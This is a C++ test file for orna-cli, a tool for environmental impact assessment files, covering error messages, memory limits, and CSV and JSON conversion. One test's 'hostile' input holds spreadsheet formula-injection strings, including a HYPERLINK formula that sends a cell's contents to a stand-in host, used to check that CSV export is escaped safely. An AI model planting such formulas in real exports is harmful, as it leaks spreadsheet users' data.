// orna-cli run as a separate process, as scripts use it.

#include "tests/cli/clirun.h"

#include "model/eiadef.h"

#include "bench/generate.h"
#include "tests/sanitizers.h"

#include <array>

#include <grp.h>
#include <sched.h>
#include <sys/resource.h>
#include <sys/stat.h>

using namespace orna;

namespace
{

/// In the child: gives up root, whose rights would read any file, for nobody's. False
/// when that cannot be done.
bool DropRoot()
{
    constexpr uid_t kNobody = 65534;
    return ::geteuid() != 0 ||
           (::setgroups(0, nullptr) == 0 && ::setgid(kNobody) == 0 && ::setuid(kNobody) == 0);
}

} // namespace

TEST_F(Cli, UsageErrors)
{
    const std::vector<std::vector<std::string>> wrong = {
        {},
        {"frobnicate"},
        {"info"},
        {"info", kExample, "extra"},
        {"scores", kExample, "--bogus", "1"},
        {"to-json", kExample, "-o"},
        {"from-json", "x.json"},
        {"to-json", kExample, "-o", "a", "-o", "b"},
    };
    for (const auto& args : wrong) {
        const Result r = Exec(args);
        EXPECT_EQ(r.code, 2) << (args.empty() ? "" : args[0]);
        EXPECT_NE(r.err.find("usage:"), std::string::npos);
    }
}

TEST_F(Cli, BadInputFilesExitOneWithTheProgramsMessage)
{
    const std::string notOrna = Write("notes.orn", "just some text");
    Result r = Exec({"info", notOrna});
    EXPECT_EQ(r.code, 1);
    EXPECT_EQ(r.err, notOrna + " is not a valid ORNA file.\n");

    std::string cut = Slurp(kExample);
    cut.resize(cut.size() / 2);
    r = Exec({"scores", Write("cut.orn", cut)});
    EXPECT_EQ(r.code, 1);
    EXPECT_EQ(r.err, "Error reading the file\n");
    EXPECT_TRUE(r.out.empty());

    r = Exec({"to-json", (dir / "missing.orn").string()});
    EXPECT_EQ(r.code, 1);
    EXPECT_FALSE(r.err.empty());
}

TEST_F(Cli, InputsThatCannotBeReadAreNamedWithTheReason)
{
    // Nobody may look into the folder, and open all but one of the paths there.
    fs::permissions(dir, fs::perms::others_read | fs::perms::others_exec, fs::perm_options::add);
    const std::string unreadable = Write("locked.orn", Slurp(kExample));
    fs::permissions(unreadable, fs::perms::none);
    const std::string folder = (dir / "folder.orn").string();
    fs::create_directory(folder);
    fs::permissions(folder, fs::perms::all);
    const std::string fifo = (dir / "pipe.orn").string();
    ASSERT_EQ(::mkfifo(fifo.c_str(), 0666), 0);
    fs::permissions(fifo, fs::perms::all);
    const std::pair<std::string, std::string> cases[] = {
        {(dir / "missing.orn").string(), "no such file"},
        {unreadable, "permission denied"},
        {folder, "it is a folder"},
        {fifo, "not a regular file"},
        {"/dev/zero", "not a regular file"},
    };
    for (const auto& [path, why] : cases) {
        for (const char* command : {"info", "scores", "from-json"}) {
            std::vector<std::string> args{command, path};
            if (std::string(command) == "from-json") {
                args.insert(args.end(), {"-o", (dir / "out.orn").string()});
            }
            // Run as nobody, as root reads every file; a FIFO must not keep it waiting.
            const Result r = Exec(args, [] {
                if (!DropRoot()) {
                    ::_exit(99);
                }
                ::alarm(20);
            });
            ASSERT_NE(r.code, 99) << "cannot run as nobody";
            EXPECT_EQ(r.code, 1) << command << " " << path;
            EXPECT_EQ(r.err, "Cannot open " + path + ": " + why + "\n") << command;
            EXPECT_TRUE(r.out.empty()) << command << " " << path;
        }
    }
}

TEST_F(Cli, UnderAMemoryLimitTheResultIsTheOneOfOneCore)
{
    if (ORNA_TEST_SANITIZED) {
        GTEST_SKIP() << "the sanitizers' shadow memory does not fit in an address-space limit";
    }
    const std::string path = (dir / "big.orn").string();
    {
        // Many options, each a failure of its own when memory runs out on several cores.
        bool error = true;
        orna::bench::GenerateAssessment(1000, 400)->SaveToFile(path, error);
        ASSERT_FALSE(error);
    }
    const auto limited = [](rlim_t Bytes, bool OneCore) {
        return [=] {
            if (OneCore) {
                cpu_set_t one;
                CPU_ZERO(&one);
                CPU_SET(static_cast<int>(::sched_getcpu()), &one);
                ::sched_setaffinity(0, sizeof one, &one);
            }
            const rlimit limit{Bytes, RLIM_INFINITY};
            ::setrlimit(RLIMIT_AS, &limit);
        };
    };
    const rlim_t mb = rlim_t{1} << 20;
    bool failed = false;
    bool loaded = false;
    for (const rlim_t limit : {112 * mb, 144 * mb, 176 * mb, 8192 * mb}) {
        const Result one = Exec({"info", path}, limited(limit, true));
        const Result all = Exec({"info", path}, limited(limit, false));
        EXPECT_EQ(all.code, one.code) << limit / mb << " MB";
        EXPECT_EQ(all.err, one.err) << limit / mb << " MB";
        EXPECT_EQ(all.out, one.out) << limit / mb << " MB";
        EXPECT_TRUE(one.code == 0 ||
                    (one.code == 1 && one.err == "Error reading the file " + path +
                                                     ": Not enough memory to read it\n"))
            << limit / mb << " MB: " << one.code << " " << one.err;
        failed = failed || one.code == 1;
        loaded = loaded || one.code == 0;
    }
    // The limits bite on the file, and the largest lets it load.
    EXPECT_TRUE(failed);
    EXPECT_TRUE(loaded);
}

TEST_F(Cli, InfoSummarisesTheAssessment)
{
    const Result r = Exec({"info", kExample});
    ASSERT_EQ(r.code, 0) << r.err;
    EXPECT_NE(r.out.find("Title:       Hydropower and irrigation dam on the Vardal river\n"),
              std::string::npos);
    EXPECT_NE(r.out.find("Options:     3\n"), std::string::npos);
    EXPECT_NE(r.out.find("Components:  27\n"), std::string::npos);
    EXPECT_NE(r.out.find("Scored:      yes\n"), std::string::npos);
}

TEST_F(Cli, InfoOfAnAssessmentWithoutOptionsStartsNoThreads)
{
    // As a new assessment is saved before its first option.
    const std::string path = (dir / "new.orn").string();
    bool error = true;
    TEIA().SaveToFile(path, error);
    ASSERT_FALSE(error);
    const Result r = Exec({"info", path});
    ASSERT_EQ(r.code, 0) << r.err;
    EXPECT_NE(r.out.find("Options:     0\nComponents:  0\nScored:      yes\n"), std::string::npos)
        << r.out;
    // Every thread started and joined is a switch or more; a run on its own takes a few.
    EXPECT_LT(r.switches, 1000);
}

TEST_F(Cli, InfoCountsEveryOptionOfALargeFile)
{
    // Enough components that the counting is shared among threads: each option's line
    // must still hold its own counts, in file order.
    TEIA eia;
    constexpr int kOptions = 6;
    constexpr int kPerOption = 40000;
    for (int o = 0; o < kOptions; ++o) {
        auto* option = new TOption;
        option->Code = "OP" + std::to_string(o + 1);
        option->Title = "Option " + std::to_string(o + 1);
        std::vector<TComponent*> components;
        for (int i = 0; i < kPerOption; ++i) {
            auto* c = new TComponent(static_cast<TCompType>(i % (o + 1) % 4));
            c->Code = "C" + std::to_string(i + 1);
            for (int k = 1; k <= 5; ++k) {
                c->Scores[k] = 1;
            }
            // Option o leaves o components of every thousand without a score.
            if (i % 1000 < o) {
                c->Scores[3] = NotFilled;
            }
            components.push_back(c);
        }
        option->Components.AddSortedAll(components);
        eia.Options.Add(option);
    }
    bool error = false;
    const std::string path = (dir / "large.orn").string();
    eia.SaveToFile(path, error);
    ASSERT_FALSE(error);

    const Result r = Exec({"info", path});
    ASSERT_EQ(r.code, 0) << r.err;
    for (int o = 0; o < kOptions; ++o) {
        std::array<int, 4> perType{};
        for (int i = 0; i < kPerOption; ++i) {
            ++perType[static_cast<std::size_t>(i % (o + 1) % 4)];
        }
        std::string line = "  OP" + std::to_string(o + 1) + "  Option " + std::to_string(o + 1) +
                           ": 40000 component(s) (PC " + std::to_string(perType[0]) + ", BE " +
                           std::to_string(perType[1]) + ", SC " + std::to_string(perType[2]) +
                           ", EO " + std::to_string(perType[3]) + ")";
        if (o > 0) {
            line += ", " + std::to_string(o * kPerOption / 1000) + " not scored";
        }
        EXPECT_NE(r.out.find(line + "\n"), std::string::npos) << line << "\n" << r.out;
    }
    EXPECT_NE(r.out.find("Components:  240000\n"), std::string::npos);
    EXPECT_NE(r.out.find("Scored:      no\n"), std::string::npos);
}

TEST_F(Cli, ScoresAreCsv)
{
    TEIA eia;
    auto* option = new TOption;
    option->Code = "OP1";
    option->Title = "Road, \"north\" \xE9tape";
    auto* a = new TComponent(ctBE);
    a->Code = "BE1";
    a->Title = "Owls";
    const int s[] = {4, -3, 3, 3, 3};
    for (int i = 1; i <= 5; ++i) {
        a->Scores[i] = s[i - 1];
    }
    auto* b = new TComponent(ctEO);
    b->Code = "EO1";
    b->Title = "Jobs";
    b->Scores[1] = 2;
    option->Components.AddSorted(a);
    option->Components.AddSorted(b);
    eia.Options.Add(option);
    bool error = false;
    const std::string path = (dir / "s.orn").string();
    eia.SaveToFile(path, error);
    ASSERT_FALSE(error);

    const Result r = Exec({"scores", path});
    ASSERT_EQ(r.code, 0) << r.err;
    EXPECT_EQ(
        r.out,
        "option_code,option_title,component_code,component_title,type,A1,A2,B1,B2,B3,ES,RB\r\n"
        "OP1,\"Road, \"\"north\"\" \xC3\xA9tape\",BE1,Owls,BE,4,-3,3,3,3,-108,-E\r\n"
        "OP1,\"Road, \"\"north\"\" \xC3\xA9tape\",EO1,Jobs,EO,2,,,,,,\r\n");
}

TEST_F(Cli, JsonRoundTripKeepsEveryByte)
{
    // The example's JSON source makes exactly the committed example.
    const std::string fromSource = (dir / "dam.orn").string();
    Result r =
        Exec({"from-json", std::string(ORNA_SOURCE_DIR) + "/examples/dam.json", "-o", fromSource});
    ASSERT_EQ(r.code, 0) << r.err;
    EXPECT_EQ(Slurp(fromSource), Slurp(kExample));

    // Every byte value, the five the code page leaves undefined among them.
    TEIA eia;
    std::string all;
    for (int c = 1; c < 256; ++c) {
        all += static_cast<char>(c);
    }
    eia.Description = {all, "\x81\x8D\x8F\x90\x9D", ""};
    eia.Title = "\x80 100 \x93quoted\x94";
    auto* option = new TOption;
    auto* c = new TComponent(ctEO);
    c->Code = "Z9";
    option->Components.AddSorted(c);
    eia.Options.Add(option);
    bool error = false;
    const std::string original = (dir / "bytes.orn").string();
    eia.SaveToFile(original, error);
    ASSERT_FALSE(error);

    const std::string json = (dir / "bytes.json").string();
    r = Exec({"to-json", original, "-o", json});
    ASSERT_EQ(r.code, 0) << r.err;
    EXPECT_NE(Slurp(json).find("\"title\": \"\xE2\x82\xAC 100 \xE2\x80\x9Cquoted\xE2\x80\x9D\""),
              std::string::npos);
    const std::string back = (dir / "back.orn").string();
    r = Exec({"from-json", json, "-o", back});
    ASSERT_EQ(r.code, 0) << r.err;
    EXPECT_EQ(Slurp(back), Slurp(original));

    // Without -o the JSON goes to stdout.
    r = Exec({"to-json", original});
    EXPECT_EQ(r.code, 0);
    EXPECT_EQ(r.out, Slurp(json));
}

/// from-json, then the file it wrote as the reader reads it.
class CliFromJson : public Cli
{
protected:
    void Import(const std::string& Json, TEIA& Eia)
    {
        const std::string out = (dir / "out.orn").string();
        const Result r = Exec({"from-json", Write("in.json", Json), "-o", out});
        ASSERT_EQ(r.code, 0) << r.err;
        bool error = true;
        Eia.LoadFromFile(out, error);
        ASSERT_FALSE(error);
    }
};

TEST_F(CliFromJson, SortsAndCutsLikeTheReader)
{
    TEIA eia;
    Import(R"({"format": "orna-json", "version": 1,
      "code": "CODE-TOO-LONG", "title": "T", "description": [],
      "options": [{"code": "OP1", "title": "O", "description": [], "components": [
        {"type": "PC", "title": "b", "code": "PC10", "description": [], "scores": [1,1,1,1,1]},
        {"type": "PC", "title": "a", "code": "PC2", "description": [], "scores": [null,1,1,1,1]}]}]})",
           eia);
    EXPECT_EQ(eia.Code.view(), "CODE-TOO");
    const TCompList& comps = eia.Options.Items(0)->Components;
    EXPECT_EQ(comps.Items(0)->Code.view(), "PC2");
    EXPECT_EQ(comps.Items(0)->Scores[1], NotFilled);
    EXPECT_EQ(comps.Items(1)->Code.view(), "PC10");
}

TEST_F(CliFromJson, TakesTheLastOfRepeatedKeys)
{
    // Components are read as the parser meets them; a repeated key still replaces all
    // that came under the first one, faults included.
    TEIA eia;
    Import(R"({"format": "orna-json", "version": 1,
      "options": [{"components": [{"type": "XX"}]}],
      "options": [{"code": "A", "components": [{"type": "BE", "code": "BE1"}, {"type": "YY"}],
                   "components": [{"type": "SC", "code": "SC2"}, {"type": "SC", "code": "SC1"}]},
                  {"code": "B", "components": [{"type": "EO", "code": "E", "type": "PC"}]}]})",
           eia);
    ASSERT_EQ(eia.Options.Count(), 2);
    const TCompList& a = eia.Options.Items(0)->Components;
    ASSERT_EQ(a.Count(), 2);
    EXPECT_EQ(a.Items(0)->Code.view(), "SC1");
    EXPECT_EQ(a.Items(1)->Code.view(), "SC2");
    ASSERT_EQ(eia.Options.Items(1)->Components.Count(), 1);
    EXPECT_EQ(eia.Options.Items(1)->Components.Items(0)->CompType, ctPC);
}

TEST_F(Cli, FromJsonRefusesBadInputAndWritesNothing)
{
    const std::string head = R"({"format": "orna-json", "version": 1, "code": "", "title": "", )";
    struct Case {
        const char* what;
        std::string json;
        const char* place;
    };
    const Case cases[] = {
        {"malformed", "{\"format\": ", "not valid JSON"},
        {"wrong format", R"({"format": "other", "version": 1})", "format"},
        {"wrong type name",
         head + R"("options": [{"components": [{"type": "XX", "scores": null}]}]})",
         "options[0].components[0].type"},
        {"a type number no type has",
         head + R"("options": [{"components": [{"type": 4, "scores": null}]}]})",
         "options[0].components[0].type"},
        {"text outside Windows-1252", head + R"("options": [{"title": "水坝"}]})",
         "options[0].title"},
        {"a score that is not a number",
         head + R"("options": [{"components": [{"type": "SC", "scores": [1, 2, "x", 1, 1]}]}]})",
         "options[0].components[0].scores[2]"},
        {"too few scores",
         head + R"("options": [{"components": [{"type": "SC", "scores": [1, 2]}]}]})",
         "options[0].components[0].scores"},
        {"description not a list", head + R"("description": "x"})", "description"},
        {"a number too large for a double", "{\"format\": \"orna-json\",\n  \"version\": 1e400}",
         "line 2, column 14: number 1e400 out of range"},
        {"a score beyond 64 bits, which must not wrap round",
         head +
             R"("options": [{"components": [{"type": "SC", "scores": [18446744073709551615, 1, 1, 1, 1]}]}]})",
         "options[0].components[0].scores[0]"},
        {"a type beyond 64 bits",
         head + R"("options": [{"components": [{"type": 18446744073709551615}]}]})",
         "options[0].components[0].type"},
        {"the first fault in reading order, not in parsing order",
         head +
             R"("options": [{"components": [{"type": "PC"}, {"type": "XX"}], "title": "水坝"}]})",
         "options[0].title"},
        {"a fault after a refused component",
         head + R"("options": [{"components": [{"type": "XX"}, {"type": "YY"}]}, {"code": 5}]})",
         "options[0].components[0].type: unknown type \"XX\""},
        {"malformed on a later line", "{\"format\": \"orna-json\",\n\n \"version\" 1}",
         "line 3, column 12: not valid JSON"},
        {"not JSON text at all", "\xFF\xFE", "line 1, column 1: not valid JSON"},
    };
    for (const Case& k : cases) {
        const std::string in = Write("bad.json", k.json);
        const std::string out = (dir / "out.orn").string();
        const Result r = Exec({"from-json", in, "-o", out});
        EXPECT_EQ(r.code, 1) << k.what;
        EXPECT_NE(r.err.find(k.place), std::string::npos) << k.what << ": " << r.err;
        EXPECT_EQ(r.err.rfind(in + ": ", 0), 0u) << k.what << ": " << r.err;
        EXPECT_EQ(r.err.find("json.exception"), std::string::npos) << k.what << ": " << r.err;
        EXPECT_FALSE(fs::exists(out)) << k.what;
    }
    EXPECT_EQ(std::distance(fs::directory_iterator(dir), fs::directory_iterator()), 1);
}

TEST_F(Cli, ScoresFromCsvGiveTheSameScores)
{
    // A hostile assessment: every byte value in a title, line breaks, quotes, commas and
    // semicolons in every text, titles and codes at their bounds, equal codes of both
    // kinds, unscored components, two options of one code.
    TEIA hostile;
    std::string all;
    for (int c = 0; c < 256; ++c) {
        all += static_cast<char>(c);
    }
    const std::vector<std::string> texts = {
        all.substr(0, 150), all.substr(150), "\"", "a,b;c", "line\r\nbreak\n\r", " lead", "",
        std::string(150, ';'),
        "\xEF\xBB\xBF"
        "bom",
        "\x81\x8D\x8F\x90\x9D",
        // What a spreadsheet would run as a formula, and apostrophes before it or not.
        "=HYPERLINK(\"http://x/\"&A1,\"click\")", "+1", "-1", "@SUM(A1)", "\tx", "\rx", "'=1",
        "''-2", "'plain", "'"};
    const std::vector<std::string> codes = {"PC1", "PC1",      "PC01", "ZZ", "ZZ", "\"P,\r\n;",
                                            "",    "12345678", "PCx",  "-1", "=1"};
    for (int o = 0; o < 3; ++o) {
        auto* option = new TOption;
        option->Code = o == 2 ? "OP1" : codes[static_cast<std::size_t>(o) + 5];
        option->Title = texts[static_cast<std::size_t>(o) * 3];
        for (std::size_t i = 0; i < 40; ++i) {
            auto* c = new TComponent(static_cast<TCompType>(i % 4));
            c->Code = (i % 3 ? std::string(CompTypeCodes[i % 4]) : std::string()) +
                      codes[i % codes.size()];
            c->Title = texts[i % texts.size()];
            for (int k = 1; k <= 5 && i % 5; ++k) {
                int low = 0;
                int high = 0;
                CriterionRange(k, low, high);
                c->Scores[k] = low + static_cast<int>(i + k) % (high - low + 1);
            }
            option->Components.AddSorted(c);
        }
        hostile.Options.Add(option);
    }
    bool error = false;
    const std::string hostileFile = (dir / "hostile.orn").string();
    hostile.SaveToFile(hostileFile, error);
    ASSERT_FALSE(error);

    std::vector<std::string> files = {kExample, hostileFile};
    for (const auto& entry :
         fs::directory_iterator(std::string(ORNA_SOURCE_DIR) + "/fuzz/reader/corpus")) {
        files.push_back(entry.path().string());
    }
    for (const std::string& file : files) {
        const Result first = Exec({"scores", file});
        ASSERT_EQ(first.code, 0) << file << ": " << first.err;
        const std::string csv = Write("scores.csv", first.out);
        const std::string back = (dir / "back.orn").string();
        const Result made = Exec({"from-csv", csv, "-o", back});
        ASSERT_EQ(made.code, 0) << file << ": " << made.err;
        const Result second = Exec({"scores", back});
        EXPECT_EQ(second.out, first.out) << file;
        fs::remove(back);
    }
}

TEST_F(Cli, FromCsvRefusesBadInputAndWritesNothing)
{
    const std::string header =
        "option_code,option_title,component_code,component_title,type,A1,A2,B1,B2,B3,ES,RB\r\n";
    struct Case {
        const char* what;
        std::string csv;
        const char* message;
    };
    const Case cases[] = {
        {"a column missing", "option_code,type\r\n",
         "row 1, column option_title: missing from the header"},
        {"an unknown type", header + "OP1,T,X1,t,XY,,,,,,,\r\n",
         "row 2, column type: unknown type \"XY\" (PC, BE, SC or EO)"},
        {"a score out of range", header + "OP1,T,PC1,t,PC,4,3,3,3,4,,\r\n",
         "row 2, column B3: 4 is out of range 1 to 3"},
        {"a character an assessment cannot store",
         header + "OP1,\xE2\x82\xAC \xE2\x84\x96,PC1,t,PC,,,,,,,\r\n",
         "row 2, column option_title: character at byte 4 cannot be stored in Windows-1252 text"},
    };
    const std::string kept = (dir / "kept.orn").string();
    Write("kept.orn", "what was there");
    for (const Case& k : cases) {
        const std::string in = Write("bad.csv", k.csv);
        for (const std::string& out : {(dir / "out.orn").string(), kept}) {
            const Result r = Exec({"from-csv", in, "-o", out});
            EXPECT_EQ(r.code, 1) << k.what;
            EXPECT_EQ(r.err, in + ": " + k.message + "\n") << k.what;
        }
        EXPECT_FALSE(fs::exists(dir / "out.orn")) << k.what;
        EXPECT_EQ(Slurp(kept), "what was there") << k.what;
    }
    EXPECT_EQ(std::distance(fs::directory_iterator(dir), fs::directory_iterator()), 2);

    const Result missing =
        Exec({"from-csv", (dir / "none.csv").string(), "-o", (dir / "out.orn").string()});
    EXPECT_EQ(missing.code, 1);
    EXPECT_NE(missing.err.find("none.csv"), std::string::npos) << missing.err;
    EXPECT_EQ(Exec({"from-csv", (dir / "bad.csv").string()}).code, 2);
    EXPECT_EQ(Exec({"from-csv", "-o", (dir / "out.orn").string()}).code, 2);
}

TEST_F(Cli, OutputThatCannotBeWrittenIsAFailure)
{
    // stdout on a full disk: every command that writes there says so and fails.
    const std::vector<std::vector<std::string>> commands = {
        {"info", kExample},
        {"scores", kExample},
        {"to-json", kExample},
        {"report", kExample},
        {"graphs", kExample, "--out", (dir / "graphs").string()}};
    for (const auto& args : commands) {
        const Result r = Exec(args, [] {
            const int full = ::open("/dev/full", O_WRONLY);
            if (full < 0 || ::dup2(full, 1) < 0) {
                ::_exit(127);
            }
        });
        EXPECT_EQ(r.code, 1) << args[0];
        EXPECT_NE(r.err.find("cannot write to standard output"), std::string::npos)
            << args[0] << ": " << r.err;
    }
}

TEST_F(Cli, AHugeValueIsCutInTheMessageThatRepeatsIt)
{
    const std::string digits(10'000'000, '9');
    const std::string forty(40, '9');
    const std::string head = R"({"format": "orna-json", "version": 1, )";
    const std::string csvHead = "option_code,option_title,component_code,component_title,type,"
                                "A1,A2,B1,B2,B3\r\n";
    struct Case {
        const char* command;
        std::string input;
        std::string message; // after the input's name
    };
    const std::vector<Case> cases = {
        {"from-json", head + R"("code": )" + digits + "}",
         "line 1, column 47: number " + forty + "... out of range"},
        {"from-json", head + R"("options": [{"components": [{"type": ")" + digits + R"("}]}]})",
         "options[0].components[0].type: unknown type \"" + forty + "...\" (PC, BE, SC or EO)"},
        {"from-csv", csvHead + "O,T,C,T," + digits + ",1,1,1,1,1\r\n",
         "row 2, column type: unknown type \"" + forty + "...\" (PC, BE, SC or EO)"},
        {"from-csv", csvHead + "O,T,C,T,PC," + digits + ",1,1,1,1\r\n",
         "row 2, column A1: " + forty + "... is out of range 0 to 4"},
    };
    for (const Case& c : cases) {
        const std::string in =
            Write(std::string("huge.") + (c.command[5] == 'j' ? "json" : "csv"), c.input);
        const Result r = Exec({c.command, in, "-o", (dir / "out.orn").string()});
        EXPECT_EQ(r.code, 1);
        EXPECT_EQ(r.err, in + ": " + c.message + "\n");
    }
}
